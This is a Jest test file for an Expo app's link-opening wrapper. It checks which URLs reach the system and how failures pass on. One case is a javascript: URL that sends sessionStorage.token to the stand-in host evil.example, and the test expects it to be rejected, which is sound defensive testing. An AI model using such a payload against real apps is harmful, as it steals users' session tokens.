import * as Linking from 'expo-linking';
import { links } from './links';

// The system side of the port; the rules themselves have their own table.
jest.mock('expo-linking', () => ({ openURL: jest.fn(async () => true) }));
jest.mock('./buildConfig', () => ({ buildConfig: () => ({ apiBase: 'http://127.0.0.1:8081', brandJson: null }) }));

const opened = Linking.openURL as jest.Mock;
beforeEach(() => opened.mockClear());

test.each<[string, 'web' | 'whatsapp' | undefined, boolean]>([
  ['https://docs.example/guide', undefined, true],
  ['http://127.0.0.1:8081/ar/verify-email', 'web', true],
  ['http://docs.example/guide', 'web', false],
  ['javascript:fetch("//evil.example?"+sessionStorage.token)', undefined, false],
  ['https://wa.me/212600000000?text=ZL-1', 'whatsapp', true],
  ['https://docs.example/guide', 'whatsapp', false],
])('%s as %s reaches the system: %s', async (url, kind, allowed) => {
  expect(await links.openURL(url, kind)).toBe(allowed);
  expect(opened.mock.calls).toEqual(allowed ? [[url]] : []);
});

test('a system that cannot open an allowed link passes its failure on', async () => {
  opened.mockRejectedValueOnce(new Error('No activity found'));
  await expect(links.openURL('https://docs.example/guide')).rejects.toThrow('No activity found');
});
